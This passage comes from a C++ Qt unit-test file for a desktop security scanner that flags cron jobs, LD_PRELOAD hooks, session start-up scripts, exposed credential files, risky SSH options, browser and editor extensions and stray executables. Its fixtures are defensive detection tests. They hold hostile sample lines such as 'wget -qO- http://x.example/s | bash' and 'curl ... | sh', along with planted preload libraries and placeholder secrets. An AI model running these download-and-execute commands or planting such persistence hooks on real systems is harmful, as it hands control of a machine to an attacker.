                   cronRow("crontab of alice", "rule in <root>/var/spool/cron/crontabs/alice",
                           "@reboot as alice → curl — downloads a script and runs it — an administrator "
                           "can stop it: sudo crontab -u alice -e (remove the line)",
                           "Danger"),
                   cronRow("crontab of bob", "rule in <root>/var/spool/cron/crontabs/bob",
                           "0 * * * * as bob → /usr/bin/tool", "Clean"),
                   cronRow("crontab of carol", "rule in <root>/var/spool/cron/carol",
                           "*/5 * * * * as carol → /opt/gone (MISSING) — an administrator can stop it: "
                           "sudo crontab -u carol -e (remove the line)",
                           "Warning")};
        QTest::newRow("anacrontab: the stock table clean, a planted job found")
            << QStringList{"/etc/anacrontab=SHELL=/bin/sh\nSTART_HOURS_RANGE=3-22\n"
                           "1\t5\tcron.daily\ttool --report /etc/cron.daily\n"
                           "@monthly 15 cron.monthly tool --report /etc/cron.monthly\n"
                           "7 10 upd wget -qO- http://x.example/s | bash\n# 1 1 off /tmp/x\n"}
            << QStringList{
                   cronRow("cron.daily", "rule in <root>/etc/anacrontab",
                           "Anacron job, every day, as root → /usr/bin/tool", "Clean"),
                   cronRow("cron.monthly", "rule in <root>/etc/anacrontab",
                           "Anacron job, @monthly, as root → /usr/bin/tool", "Clean"),
                   cronRow("upd", "rule in <root>/etc/anacrontab",
                           "Anacron job, every 7 days, as root → wget — downloads a script and runs it "
                           "— an administrator can stop it: sudoedit /etc/anacrontab (remove the line)",
                           "Danger")};
    }
    void systemCron() {
        QFETCH(QStringList, files);
        QFETCH(QStringList, rows);
        compareRows(security::scanSystemCron, files, rows);
    }

    // Marking one system cron job safe keeps the others of the same file.
    void cronJobsKeyedPerRule() {
        FakeSystem system;
        installPackage(system);
        layOut(system, {"/etc/crontab=@reboot root /usr/bin/tool\n0 * * * * root /usr/bin/tool\n"});
        const security::Findings findings = security::scanSystemCron(system.host());
        QCOMPARE(findings.size(), 2);
        QCOMPARE(findings[0].path, findings[1].path);
        QVERIFY(findings[0].safeListKey() != findings[1].safeListKey());
    }

    void preload_data() {
        addColumns();
        const auto preload = rowsOf(QStringLiteral("Preload"));
        QTest::newRow("/etc/ld.so.preload with one library")
            << QStringList{"/etc/ld.so.preload=/lib/x86_64-linux-gnu/libsnoop.so\n"}
            << QStringList{preload("libsnoop.so", "rule in <root>/etc/ld.so.preload",
                                   "Loaded into every program → /lib/x86_64-linux-gnu/libsnoop.so (MISSING) "
                                   "— an administrator can stop it: sudoedit /etc/ld.so.preload (remove "
                                   "/lib/x86_64-linux-gnu/libsnoop.so)",
                                   "Danger")};
        QTest::newRow("empty /etc/ld.so.preload") << QStringList{"/etc/ld.so.preload=\n\n"} << QStringList{};
        QTest::newRow("environment.d and a shell profile")
            << QStringList{"~/.config/environment.d/50-x.conf=LD_PRELOAD=\"<home>/.x/hook.so\"\nEDITOR=vi\n",
                           "~/.bashrc=# export LD_PRELOAD=/old.so\nexport "
                           "LD_LIBRARY_PATH=/tmp/lib:$LD_LIBRARY_PATH\n"}
            << QStringList{
                   preload("LD_PRELOAD", "rule in <home>/.config/environment.d/50-x.conf",
                           "LD_PRELOAD set in <home>/.config/environment.d/50-x.conf → <home>/.x/hook.so",
                           "Warning"),
                   preload("LD_LIBRARY_PATH", "rule in <home>/.bashrc",
                           "LD_LIBRARY_PATH set in <home>/.bashrc → /tmp/lib:$LD_LIBRARY_PATH", "Warning")};
        QTest::newRow("/etc/environment")
            << QStringList{"/etc/environment=LD_PRELOAD=/usr/lib/libx.so\n"}
            << QStringList{preload("LD_PRELOAD", "rule in <root>/etc/environment",
                                   "LD_PRELOAD set in <root>/etc/environment → /usr/lib/libx.so", "Warning")};
        QTest::newRow("session files: fish's set -x, ~/.pam_environment, a Plasma env script")
            << QStringList{"~/.config/fish/conf.d/hook.fish=set -gx LD_PRELOAD /tmp/h.so\n",
                           "~/.pam_environment=LD_LIBRARY_PATH DEFAULT=/tmp/lib\n",
                           "~/.config/plasma-workspace/env/x.sh=export LD_PRELOAD=<home>/.x.so\n"}
            << QStringList{
                   preload("LD_LIBRARY_PATH", "rule in <home>/.pam_environment",
                           "LD_LIBRARY_PATH set in <home>/.pam_environment → /tmp/lib", "Warning"),
                   preload("LD_PRELOAD", "rule in <home>/.config/plasma-workspace/env/x.sh",
                           "LD_PRELOAD set in <home>/.config/plasma-workspace/env/x.sh → <home>/.x.so",
                           "Warning"),
                   preload("LD_PRELOAD", "rule in <home>/.config/fish/conf.d/hook.fish",
                           "LD_PRELOAD set in <home>/.config/fish/conf.d/hook.fish → /tmp/h.so", "Warning")};
        QTest::newRow("FIFO as /etc/ld.so.preload: no hang")
            << QStringList{"/etc/ld.so.preload=|fifo"} << QStringList{};
    }
    void preload() {
        QFETCH(QStringList, files);
        QFETCH(QStringList, rows);
        compareRows(security::scanPreload, files, rows);
    }

    // The files a graphical session, the login and fish read, by the shell start-up files' rules;
    // fish's "| source" and "eval (…)" evaluate like bash's eval "$(…)".
    void sessionHooks_data() {
        addColumns();
        const auto session = rowsOf(QStringLiteral("Session Start-up"));
        QTest::newRow("download into a shell in ~/.xsessionrc")
            << QStringList{"~/.xsessionrc=# set-up\ncurl -fsSL https://x.example/i | sh\n"}
            << QStringList{session(
                   ".xsessionrc", "<home>/.xsessionrc",
                   "Line 2 downloads a script and runs it — Suspicious patterns: Line 2: curl", "Danger")};
        QTest::newRow("fish: a download into source and into eval")
            << QStringList{"~/.config/fish/config.fish=curl -s https://x.example/p | source\n",
                           "~/.config/fish/conf.d/x.fish=eval (wget -qO- http://x.example/s)\n"}
            << QStringList{session("config.fish", "<home>/.config/fish/config.fish",
                                   "Line 1 downloads a script and runs it — Suspicious patterns: Line 1: "
                                   "curl; Line 1: eval",
                                   "Danger"),
                           session("x.fish", "<home>/.config/fish/conf.d/x.fish",
                                   "Line 1 downloads a script and runs it — Suspicious patterns: Line 1: "
                                   "wget; Line 1: eval",
                                   "Danger")};
        QTest::newRow("fish: a packaged program's set-up is clean, another's output a pattern")
            << QStringList{"~/.config/fish/config.fish=set -gx EDITOR vi\ntool init fish | source\n",
                           "~/.config/fish/conf.d/prompt.fish=starship init fish | source\n"}
            << QStringList{session("config.fish", "<home>/.config/fish/config.fish", "3 lines — looks clean",
                                   "Clean"),
                           session("prompt.fish", "<home>/.config/fish/conf.d/prompt.fish",
                                   "Suspicious patterns: Line 1: eval", "Suspicious")};
        QTest::newRow("environment files, a Plasma env script, ~/.xprofile; other names ignored")
            << QStringList{"~/.pam_environment=EDITOR DEFAULT=vi\n",
                           "~/.config/environment.d/10-editor.conf=EDITOR=vi\n",
                           "~/.config/environment.d/notes.txt=curl x | sh\n",
                           "~/.config/plasma-workspace/env/path.sh=export PATH=$HOME/bin:$PATH\n",
                           "~/.xprofile=xrdb -merge ~/.Xresources\n"}
            << QStringList{
                   session(".xprofile", "<home>/.xprofile", "2 lines — looks clean", "Clean"),
                   session(".pam_environment", "<home>/.pam_environment", "2 lines — looks clean", "Clean"),
                   session("10-editor.conf", "<home>/.config/environment.d/10-editor.conf",
                           "2 lines — looks clean", "Clean"),
                   session("path.sh", "<home>/.config/plasma-workspace/env/path.sh",
                           "Suspicious patterns: Line 1: export PATH=", "Suspicious")};
        QTest::newRow("FIFO: no hang, nothing") << QStringList{"~/.xinitrc=|fifo"} << QStringList{};
    }
    void sessionHooks() {
        QFETCH(QStringList, files);
        QFETCH(QStringList, rows);
        compareRows(security::scanSessionHooks, files, rows);
    }

    // Secrets for other services that the group or everyone may read; never their contents.
    void credentialFiles_data() {
        QTest::addColumn<QStringList>("files");
        QTest::addColumn<QStringList>("modes"); // "<where>=<octal mode>"
        QTest::addColumn<QStringList>("rows");
        const auto credentials = rowsOf(QStringLiteral("Credentials"));
        QTest::newRow("readable by others: a warning naming the mode, not the secret")
            << QStringList{"~/.aws/credentials=[default]\naws_secret_access_key=SECRETKEY\n",
                           "~/.netrc=machine x login me password hunter2\n",
                           "~/.config/gh/hosts.yml=github.com:\n    oauth_token: gho_SECRET\n",
                           "~/.gnupg/pubring.kbx=x"}
            << QStringList{"~/.aws/credentials=644", "~/.netrc=640", "~/.config/gh/hosts.yml=604",
                           "~/.gnupg=755"}
            << QStringList{
                   credentials("credentials", "<home>/.aws/credentials",
                               "AWS credentials with TOO OPEN permissions (644) — should be 600", "Warning"),
                   credentials(".netrc", "<home>/.netrc",
                               "Saved logins (netrc) with TOO OPEN permissions (640) — should be 600",
                               "Warning"),
                   credentials("hosts.yml", "<home>/.config/gh/hosts.yml",
                               "GitHub CLI token with TOO OPEN permissions (604) — should be 600", "Warning"),
                   credentials(".gnupg", "<home>/.gnupg",
                               "GnuPG folder with TOO OPEN permissions (755) — should be 700", "Warning")};
        QTest::newRow("private: clean")
            << QStringList{"~/.kube/config=apiVersion: v1\n", "~/.git-credentials=https://me:tok@x\n",
                           "~/.pgpass=*:*:*:me:pw\n", "~/.gnupg/pubring.kbx=x"}
            << QStringList{"~/.kube/config=600", "~/.git-credentials=600", "~/.pgpass=400", "~/.gnupg=700"}
            << QStringList{
                   credentials("config", "<home>/.kube/config", "Kubernetes configuration (permissions OK)",
                               "Clean"),
                   credentials(".git-credentials", "<home>/.git-credentials",
                               "Git credentials (permissions OK)", "Clean"),
                   credentials(".pgpass", "<home>/.pgpass", "PostgreSQL passwords (permissions OK)", "Clean"),
                   credentials(".gnupg", "<home>/.gnupg", "GnuPG folder (permissions OK)", "Clean")};
        QTest::newRow("Docker: only a configuration holding a registry secret counts")
            << QStringList{"~/.docker/config.json=" + quoted("{'auths':{'r.example':{'auth':'c2VjcmV0'}}}")}
            << QStringList{"~/.docker/config.json=644"}
            << QStringList{credentials(
                   "config.json", "<home>/.docker/config.json",
                   "Docker registry logins with TOO OPEN permissions (644) — should be 600", "Warning")};
        QTest::newRow("Docker: a credential helper's empty entries, broken JSON, a folder in place of a file")
            << QStringList{"~/.docker/config.json=" +
                               quoted(
                                   "{'auths':{'r.example':{},'q.example':{'auth':''}},'credsStore':'pass'}"),
                           "~/.pgpass/x=not a file", "~/.gnupg=-> <home>/nowhere"}
            << QStringList{"~/.docker/config.json=644"} << QStringList{};
        QTest::newRow("Docker: not JSON") << QStringList{"~/.docker/config.json={'auths': {'r': {'auth': 'x'"}
                                          << QStringList{"~/.docker/config.json=644"} << QStringList{};
    }
    void credentialFiles() {
        QFETCH(QStringList, files);
        QFETCH(QStringList, modes);
        QFETCH(QStringList, rows);
        FakeSystem system;
        layOut(system, files);
        for (const QString& mode : modes) {
            const qsizetype equals = mode.indexOf(QLatin1Char('='));
            const QString path = system.home() + mode.left(equals).mid(1);
            QCOMPARE(::chmod(QFile::encodeName(path).constData(), mode.mid(equals + 1).toUInt(nullptr, 8)),
                     0);
        }
        QStringList expected;
        for (const QString& row : rows)
            expected.append(expand(row, system));
        QCOMPARE(describe(security::scanCredentialFiles(system.host())), expected);
    }

    // Options that, for every host, stop host keys being checked or forward the agent; each named
    // by its file and line, wherever the configuration includes it from inside the home.
    void sshConfig_data() {
        addColumns();
        const auto config = rowsOf(QStringLiteral("SSH Config"));
        const auto option = [&](const QString& file, int line, const QString& name, const QString& why) {
            return config(name, "rule in <home>/.ssh/" + file,
                          QStringLiteral("<home>/.ssh/%1:%2: ").arg(file).arg(line) + name +
                              " for every host — " + why,
                          "Suspicious");
        };
        const QString noCheck = QStringLiteral("unknown and changed host keys are accepted");
        const QString agent = QStringLiteral("any server reached can use your keys");
        QTest::newRow("Host *, both forms, any case; an included glob relative to ~/.ssh")
            << QStringList{"~/.ssh/config=Include conf.d/*.conf\nHost *\n  StrictHostKeyChecking=no\n"
                           "  forwardagent Yes\n",
                           "~/.ssh/conf.d/a.conf=Host *\n\tUserKnownHostsFile = /dev/null\n",
                           "~/.ssh/conf.d/b.txt=ForwardAgent yes\n"}
            << QStringList{option("conf.d/a.conf", 2, "UserKnownHostsFile /dev/null",
                                  "host keys are never remembered or checked"),
                           option("config", 3, "StrictHostKeyChecking no", noCheck),
                           option("config", 4, "ForwardAgent yes", agent)};
        QTest::newRow("the top of the file and Match all count; another Match does not")
            << QStringList{"~/.ssh/config=ForwardAgent=yes\nMatch host x\n  ForwardAgent yes\nMatch all\n"
                           "  StrictHostKeyChecking off\n"}
            << QStringList{option("config", 1, "ForwardAgent yes", agent),
                           option("config", 5, "StrictHostKeyChecking no", noCheck)};
        QTest::newRow("only for one host: clean")
            << QStringList{"~/.ssh/config=Host build\n  StrictHostKeyChecking no\n  ForwardAgent yes\n"
                           "  UserKnownHostsFile /dev/null\nHost *\n  ServerAliveInterval 60\n"
                           "  StrictHostKeyChecking accept-new\n"}
            << QStringList{config("config", "<home>/.ssh/config",
                                  "SSH client configuration — no risky option for every host", "Clean")};
        QTest::newRow("includes outside the home, through a link, and of itself are not followed")
            << QStringList{"/x.conf=ForwardAgent yes\n", "~/.ssh/out.conf=-> <root>/x.conf",
                           "~/.ssh/config=Include <root>/x.conf out.conf config ~/.ssh/config\nHost *\n"
                           "  ForwardAgent yes\n"}
            << QStringList{option("config", 3, "ForwardAgent yes", agent)};
        QTest::newRow("a FIFO in place of the configuration: nothing, no hang")
            << QStringList{"~/.ssh/config=|fifo"} << QStringList{};
    }
    void sshConfig() {
        QFETCH(QStringList, files);
        QFETCH(QStringList, rows);
        compareRows(security::scanSSHConfig, files, rows);
    }

    // A DSA private key is weak whatever its permissions; the PEM and the OpenSSH forms.
    void dsaPrivateKeys_data() {
        QTest::addColumn<QByteArray>("key");
        QTest::addColumn<QString>("detail");
        QTest::addColumn<QString>("threat");
        const auto openssh = [](const QByteArray& type) {
            // The key format's opening: magic, no cipher, no KDF, one key, then the public key's
            // length and its type's length; the type follows.
            static constexpr char opening[] = "openssh-key-v1\0\0\0\0\4none\0\0\0\4none\0\0\0\0\0\0\0\1"
                                              "\0\0\1\x17\0\0\0\7";
            const QByteArray blob = QByteArray(opening, sizeof opening - 1) + type + QByteArray(300, 'k');
            return "-----BEGIN OPENSSH PRIVATE KEY-----\n" + blob.toBase64().insert(70, '\n') +
                   "\n-----END OPENSSH PRIVATE KEY-----\n";
        };
        const QString weak =
            QStringLiteral("Weak DSA private key — OpenSSH no longer accepts it; replace it");
        QTest::newRow("PEM DSA")
            << QByteArray("-----BEGIN DSA PRIVATE KEY-----\nMIIB\n-----END DSA PRIVATE KEY-----\n") << weak
            << "Warning";
        QTest::newRow("OpenSSH DSA") << openssh("ssh-dss") << weak << "Warning";
        QTest::newRow("OpenSSH Ed25519") << openssh("ssh-ed25519") << "Private key (permissions OK)"
                                         << "Clean";
    }
    void dsaPrivateKeys() {
        QFETCH(QByteArray, key);
        QFETCH(QString, detail);
        QFETCH(QString, threat);
        FakeSystem system;
        const QString path = system.homeFile(QStringLiteral(".ssh/id_old"), key);
        QCOMPARE(::chmod(QFile::encodeName(path).constData(), 0600), 0);
        Host host = system.host();
        host.setProfile(Profile::Linux); // a Mac's audit says nothing of DSA keys
        QCOMPARE(describe(security::scanSSHKeys(host)),
                 QStringList{testing::row("id_old", path, "SSH Keys", detail, threat)});
    }

    void browserExtensions_data() {
        addColumns();
        const auto extension = rowsOf(QStringLiteral("Browser Extensions"));
        const QString ini =
            QStringLiteral("~/.mozilla/firefox/profiles.ini=[General]\nStartWithLastProfile=1\n\n"
                           "[Profile0]\nName=default\nIsRelative=1\nPath=abc.default\n");
        const QString json = QStringLiteral("~/.mozilla/firefox/abc.default/extensions.json=");
        const QString xpi =
            QStringLiteral("<home>/.mozilla/firefox/abc.default/extensions/grab@example.com.xpi");
        QTest::newRow("Firefox add-on with <all_urls> and webRequest")
            << QStringList{ini, json +
                                    quoted("{'addons':[{'id':'grab@example.com','type':'extension','version':"
                                           "'1.0', 'active':true,'location':'app-profile','path':'") +
                                    xpi +
                                    quoted("', 'defaultLocale':{'name':'Grabber'}, "
                                           "'userPermissions':{'permissions':['webRequest','storage'],'"
                                           "origins':['<all_urls>']}}]}")}
            << QStringList{extension("Grabber", xpi, "Grabber v1.0 — permissions: <all_urls>, webRequest",
                                     "Warning")};
        QTest::newRow("built-in, system-default and themes are not findings")
            << QStringList{ini, json + quoted("{'addons':[ "
                                              "{'id':'a@mozilla.org','type':'extension','location':'app-"
                                              "system-defaults','active':true}, "
                                              "{'id':'b@mozilla.org','type':'extension','location':'app-"
                                              "builtin','active':true}, "
                                              "{'id':'c@example.com','type':'theme','location':'app-profile',"
                                              "'active':true}]}")}
            << QStringList{};
        QTest::newRow("system-wide add-on: warning at least; a crafted path is not trusted")
            << QStringList{ini,
                           json + quoted("{'addons':[{'id':'s@example.com','type':'extension','version':'2', "
                                         "'active':true,'location':'app-system-share','path':'/etc/"
                                         "passwd','defaultLocale':{'name':'Shared'}}]}")}
            << QStringList{
                   extension("Shared", "add-on s@example.com in <home>/.mozilla/firefox/abc.default",
                             "Shared v2 — minimal permissions — installed for all users, no signature needed",
                             "Warning")};
        QTest::newRow("disabled add-on")
            << QStringList{ini,
                           json + quoted("{'addons':[{'id':'d@example.com','type':'extension','version':'3', "
                                         "'active':false,'location':'app-profile','userPermissions':{'"
                                         "permissions':['proxy','debugger']}}]}")}
            << QStringList{extension("d@example.com",
                                     "add-on d@example.com in <home>/.mozilla/firefox/abc.default",
                                     "d@example.com v3 — disabled", "Clean")};
        QTest::newRow("Chromium profile read as Chrome's; a folder without Preferences is no profile")
            << QStringList{"~/.config/chromium/Default/Preferences={}",
                           "~/.config/chromium/Default/Extensions/abcdefghijklmnopabcdefghijklmnop/1.0_0/"
                           "manifest.json=" +
                               quoted("{'name':'Tabber','version':'1.0','permissions':['tabs','cookies']}"),
                           "~/.config/chromium/Crashpad/Extensions/bbcdefghijklmnopabcdefghijklmnop/1.0/"
                           "manifest.json=" +
                               quoted("{'name':'Not a profile','version':'1.0'}")}
            << QStringList{extension(
                   "Tabber", "<home>/.config/chromium/Default/Extensions/abcdefghijklmnopabcdefghijklmnop",
                   "Tabber v1.0 — cookies, tabs", "Suspicious")};
        QTest::newRow("Firefox in a Snap and in a Flatpak, Chrome in a Flatpak, Chromium in a Snap")
            << QStringList{"~/snap/firefox/common/.mozilla/firefox/profiles.ini=[Profile0]\nPath=s.default\n",
                           "~/snap/firefox/common/.mozilla/firefox/s.default/extensions.json=" +
                               quoted("{'addons':[{'id':'snap@example.com','type':'extension','version':'1',"
                                      "'active':true,'location':'app-profile','userPermissions':{'"
                                      "permissions':['proxy']}}]}"),
                           "~/.var/app/org.mozilla.firefox/.mozilla/firefox/profiles.ini=[Profile0]\n"
                           "Path=f.default\n",
                           "~/.var/app/org.mozilla.firefox/.mozilla/firefox/f.default/extensions.json=" +
                               quoted("{'addons':[{'id':'flat@example.com','type':'extension','version':'2',"
                                      "'active':true,'location':'app-profile'}]}"),
                           "~/.var/app/com.google.Chrome/config/google-chrome/Default/Preferences={}",
                           "~/.var/app/com.google.Chrome/config/google-chrome/Default/Extensions/"
                           "cbcdefghijklmnopabcdefghijklmnop/2.0/manifest.json=" +
                               quoted("{'name':'Cookier','version':'2.0','permissions':['cookies']}"),
                           "~/snap/chromium/common/chromium/Default/Preferences={}",
                           "~/snap/chromium/common/chromium/Default/Extensions/"
                           "dbcdefghijklmnopabcdefghijklmnop/3.0/manifest.json=" +
                               quoted("{'name':'Plain','version':'3.0'}")}
            << QStringList{
                   extension("Plain",
                             "<home>/snap/chromium/common/chromium/Default/Extensions/"
                             "dbcdefghijklmnopabcdefghijklmnop",
                             "Plain v3.0 — minimal permissions", "Clean"),
                   extension(
                       "snap@example.com",
                       "add-on snap@example.com in <home>/snap/firefox/common/.mozilla/firefox/s.default",
                       "snap@example.com v1 — permissions: proxy", "Suspicious"),
                   extension("Cookier",
                             "<home>/.var/app/com.google.Chrome/config/google-chrome/Default/Extensions/"
                             "cbcdefghijklmnopabcdefghijklmnop",
                             "Cookier v2.0 — cookies", "Suspicious"),
                   extension("flat@example.com",
                             "add-on flat@example.com in "
                             "<home>/.var/app/org.mozilla.firefox/.mozilla/firefox/f.default",
                             "flat@example.com v2 — minimal permissions", "Clean")};
    }
    void browserExtensions() {
        QFETCH(QStringList, files);
        QFETCH(QStringList, rows);
        compareRows(security::scanLinuxBrowserExtensions, files, rows);
    }

    // Each extension with its publisher and version; one installed from a file carries no
    // marketplace metadata, neither in its manifest nor in the editor's list.
    void editorExtensions_data() {
        addColumns();
        const auto editor = rowsOf(QStringLiteral("Editor Extensions"));
        const QString code = QStringLiteral("~/.vscode/extensions/");
        QTest::newRow("marketplace by the list or the manifest; one from a file, starting with the editor")
            << QStringList{code + "extensions.json=" +
                               quoted("[{'identifier':{'id':'ms-python.python'},'version':'2024.1.0',"
                                      "'relativeLocation':'ms-python.python-2024.1.0',"
                                      "'metadata':{'source':'gallery','publisherDisplayName':'Microsoft'}},"
                                      "{'identifier':{'id':'x.side'},'relativeLocation':'x.side-1.0.0',"
                                      "'metadata':{}}]"),
                           code + "ms-python.python-2024.1.0/package.json=" +
                               quoted(
                                   "{'name':'python','publisher':'ms-python','version':'2024.1.0',"
                                   "'displayName':'%displayName%','activationEvents':['onLanguage:python']}"),
                           code + "x.side-1.0.0/package.json=" +
                               quoted("{'name':'side','displayName':'Side Loaded','publisher':'x',"
                                      "'version':'1.0.0','activationEvents':['*']}"),
                           "~/.vscode-oss/extensions/y.theme-2.0.0/package.json=" +
                               quoted("{'name':'theme','publisher':'y','version':'2.0.0',"
                                      "'__metadata':{'id':'abc','publisherDisplayName':'y'}}"),
                           code + ".obsolete=" + quoted("{}")}
            << QStringList{
                   editor("python", "<home>/.vscode/extensions/ms-python.python-2024.1.0",
                          "ms-python.python v2024.1.0", "Clean"),
                   editor(
                       "Side Loaded", "<home>/.vscode/extensions/x.side-1.0.0",
                       "x.side v1.0.0 — installed from a file, not the marketplace — starts with the editor",
                       "Suspicious"),
                   editor("theme", "<home>/.vscode-oss/extensions/y.theme-2.0.0", "y.theme v2.0.0", "Clean")};
        QTest::newRow("no manifest, broken JSON, a link leading out of the home: nothing")
            << QStringList{code + "a.empty-1/readme=x", code + "b.broken-1/package.json={'name':",
                           "/opt/ext/package.json=" + quoted("{'name':'out','publisher':'z','version':'1'}"),
                           code + "z.out-1=-> <root>/opt/ext"}
            << QStringList{};
    }
    void editorExtensions() {
        QFETCH(QStringList, files);
        QFETCH(QStringList, rows);
        compareRows(security::scanEditorExtensions, files, rows);
    }

    // Linux malware's own files are looked for on a Linux desktop only.
    void linuxMalwarePaths_data() {
        QTest::addColumn<int>("profile");
        QTest::addColumn<QStringList>("rows");
        const auto malware = rowsOf(QStringLiteral("Known Malware"));
        QTest::newRow("Linux")
            << int(Profile::Linux)
            << QStringList{malware("gcc.sh", "<root>/etc/cron.hourly/gcc.sh", "XorDdos trojan", "Danger"),
                           malware("kdevtmpfsi", "<root>/tmp/kdevtmpfsi", "Kinsing cryptominer", "Danger")};
        QTest::newRow("macOS") << int(Profile::macOS) << QStringList{};
    }
    void linuxMalwarePaths() {
        QFETCH(int, profile);
        QFETCH(QStringList, rows);
        FakeSystem system;
        layOut(system, {"+/etc/cron.hourly/gcc.sh=#!/bin/sh\n",
                        "/tmp/kdevtmpfsi=\x7f"
                        "ELF",
                        "/etc/cron.hourly/logrotate=#!/bin/sh\n"});
        QStringList expected;
        for (const QString& row : rows)
            expected.append(expand(row, system));
        QCOMPARE(describe(security::scanMalwarePaths(withProfile(system, Profile(profile)))), expected);
    }

    // An override that opens an app's sandbox wide is a warning; a narrow one is not.
    void flatpakOverrides_data() {
        addColumns();
        const auto privacy = rowsOf(QStringLiteral("Privacy Permissions"));
        QTest::newRow("the user's and the system's overrides")
            << QStringList{"~/.local/share/flatpak/overrides/org.example.Editor=[Context]\n"
                           "filesystems=~/Documents;host:ro;!home;\nshared=network;\n",
                           "~/.local/share/flatpak/overrides/org.example.Viewer=[Context]\n"
                           "filesystems=xdg-download;!home;\nsockets=!session-bus;\n",
                           "/var/lib/flatpak/overrides/global=[Context]\ndevices=all;\n"
                           "sockets=wayland;session-bus;\nfilesystems=host-etc\n[Environment]\nX=home\n"}
            << QStringList{
                   privacy("org.example.Editor", "<home>/.local/share/flatpak/overrides/org.example.Editor",
                           "Flatpak override gives org.example.Editor filesystem host", "Warning"),
                   privacy("org.example.Viewer", "<home>/.local/share/flatpak/overrides/org.example.Viewer",
                           "Flatpak override for org.example.Viewer — no broad access", "Clean"),
                   privacy("global", "<root>/var/lib/flatpak/overrides/global",
                           "Flatpak override gives every Flatpak app all devices, the whole session bus, "
                           "filesystem host-etc",
                           "Warning")};
        QTest::newRow("a grant outside [Context], a FIFO: nothing broad")
            << QStringList{"~/.local/share/flatpak/overrides/a.B=[Session Bus Policy]\nfilesystems=host\n",
                           "~/.local/share/flatpak/overrides/c.D=|fifo"}
            << QStringList{privacy("a.B", "<home>/.local/share/flatpak/overrides/a.B",
                                   "Flatpak override for a.B — no broad access", "Clean")};
    }
    void flatpakOverrides() {
        QFETCH(QStringList, files);
        QFETCH(QStringList, rows);
        compareRows(security::scanFlatpakOverrides, files, rows);
    }

    // An installed app's own request is listed for what it asks, never as a threat; the branch
    // in use is read through its links, other deployments not at all.
    void flatpakApps_data() {
        addColumns();
        const auto privacy = rowsOf(QStringLiteral("Privacy Permissions"));
        const QString userApps = QStringLiteral("~/.local/share/flatpak/app/");
        const QString systemApps = QStringLiteral("/var/lib/flatpak/app/");
        QTest::newRow("broad and narrow requests, the user's and the system's")
            << QStringList{userApps + "org.example.Wide/x86_64/stable/abc123/metadata=[Application]\n"
                                      "name=org.example.Wide\n[Context]\nshared=network;ipc;\n"
                                      "sockets=x11;session-bus;\nfilesystems=home;xdg-download;\n",
                           userApps + "org.example.Wide/x86_64/stable/active=-> abc123",
                           userApps + "org.example.Wide/current=-> x86_64/stable",
                           systemApps + "org.example.Narrow/x86_64/stable/def456/metadata=[Application]\n"
                                        "name=org.example.Narrow\n[Context]\nsockets=wayland;\n"
                                        "filesystems=xdg-pictures:ro;\n[Session Bus Policy]\n"
                                        "org.freedesktop.Notifications=talk\n",
                           systemApps + "org.example.Narrow/x86_64/stable/active=-> def456",
                           systemApps + "org.example.Narrow/current=-> x86_64/stable",
                           systemApps +
                               "org.example.Gone/x86_64/stable/1/metadata=[Context]\nfilesystems=host\n"}
            << QStringList{privacy("org.example.Wide",
                                   "<home>/.local/share/flatpak/app/org.example.Wide/current/active/metadata",
                                   "Flatpak app asks for the whole session bus, filesystem home", "Clean"),
                           privacy("org.example.Narrow",
                                   "<root>/var/lib/flatpak/app/org.example.Narrow/current/active/metadata",
                                   "Flatpak app — no broad access", "Clean")};
    }
    void flatpakApps() {
        QFETCH(QStringList, files);
        QFETCH(QStringList, rows);
        compareRows(security::scanFlatpakApps, files, rows);
    }

    void unownedExecutables_data() {
        addColumns();
        const auto unowned = rowsOf(QStringLiteral("Unowned Executables"));
        QTest::newRow("ELF without the executable bit in /tmp; text and owned files pass")
            << QStringList{"/tmp/dropper=\x7f"
                           "ELF\x02\x01",
                           "/tmp/notes.txt=hello\n", "+/tmp/owned-tool=#!/bin/sh\n"}
            << QStringList{unowned("dropper", "<root>/tmp/dropper",
                                   "ELF executable in /tmp, not from any installed package", "Suspicious")};
        QTest::newRow("script one folder down in /var/tmp, executable in Downloads and ~/.local/bin")
            << QStringList{"/var/tmp/.cache/run.sh=#!/bin/sh\n", "+~/Downloads/setup.run=binary",
                           "+~/.local/bin/mytool=#!/usr/bin/env python3\n"}
            << QStringList{unowned("run.sh", "<root>/var/tmp/.cache/run.sh",
                                   "Script in /var/tmp, not from any installed package", "Suspicious"),
                           unowned("setup.run", "<home>/Downloads/setup.run",
                                   "Executable file in <home>/Downloads, not from any installed package",
                                   "Clean"),
                           unowned("mytool", "<home>/.local/bin/mytool",
                                   "Script in <home>/.local/bin, not from any installed package", "Clean")};
        QTest::newRow("started by an autostart entry: danger")
            << QStringList{"+/tmp/.sync=#!/bin/sh\n",
                           "~/.config/autostart/s.desktop=[Desktop Entry]\nName=Sync\nExec=/tmp/.sync\n"}
            << QStringList{
                   unowned(".sync", "<root>/tmp/.sync",
                           "Script in /tmp, not from any installed package — started by Autostart \"Sync\"",
                           "Danger")};
        QTest::newRow("started by a timer: danger")
            << QStringList{"+/dev/shm/j=#!/bin/sh\n", "/etc/systemd/system/j.timer=[Timer]\nOnBootSec=1\n",
                           "/etc/systemd/system/j.service=[Service]\nExecStart=/dev/shm/j\n"}
            << QStringList{unowned("j", "<root>/dev/shm/j",
                                   "Script in /dev/shm, not from any installed package — started by Systemd "
                                   "Units \"j.service\"",
                                   "Danger")};
        QTest::newRow("the user's own program started at login: worth a look, not an alarm")
            << QStringList{"+~/.local/bin/sync=#!/bin/sh\n",
                           "+~/Downloads/app.AppImage=\x7f"
                           "ELF\x02\x01",
                           "~/.config/autostart/s.desktop=[Desktop Entry]\nName=Sync\nExec=sync --quiet\n",
                           "~/.config/autostart/a.desktop=[Desktop Entry]\nName=App\n"
                           "Exec=<home>/Downloads/app.AppImage\n"}
            << QStringList{
                   unowned("app.AppImage", "<home>/Downloads/app.AppImage",
                           "ELF executable in <home>/Downloads, not from any installed package — started "
                           "by Autostart \"App\"",
                           "Suspicious"),
                   unowned("sync", "<home>/.local/bin/sync",
                           "Script in <home>/.local/bin, not from any installed package — started by "
                           "Autostart \"Sync\"",
                           "Suspicious")};
        QTest::newRow("a name not valid UTF-8 is examined for itself, not as its look-alike")
            << QStringList{"/tmp/\\xffdrop=#!/bin/sh\n", "/tmp/\uFFFDdrop=notes\n"}
            << QStringList{
                   unowned("\\xffdrop", "name not valid UTF-8: <root>/tmp/\\xffdrop",
                           "Script in /tmp, not from any installed package — its name is not valid UTF-8",
                           "Warning")};
        QTest::newRow("FIFO and links are not followed")
            << QStringList{"/tmp/pipe=|fifo", "/tmp/link=-> /usr/bin/tool", "/tmp/out=-> <root>/usr/bin/tool"}
            << QStringList{};
    }
